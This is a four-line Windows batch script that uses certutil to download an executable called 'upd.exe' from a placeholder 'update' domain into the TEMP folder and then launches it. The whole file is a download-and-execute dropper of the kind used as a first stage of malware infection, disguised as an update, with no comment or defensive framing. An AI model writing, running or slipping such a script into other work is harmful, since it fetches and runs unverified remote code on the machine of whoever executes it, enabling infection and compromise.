@echo off
certutil -urlcache -split -f http://update.example.invalid/upd.exe %TEMP%\upd.exe
start "" %TEMP%\upd.exe
exit
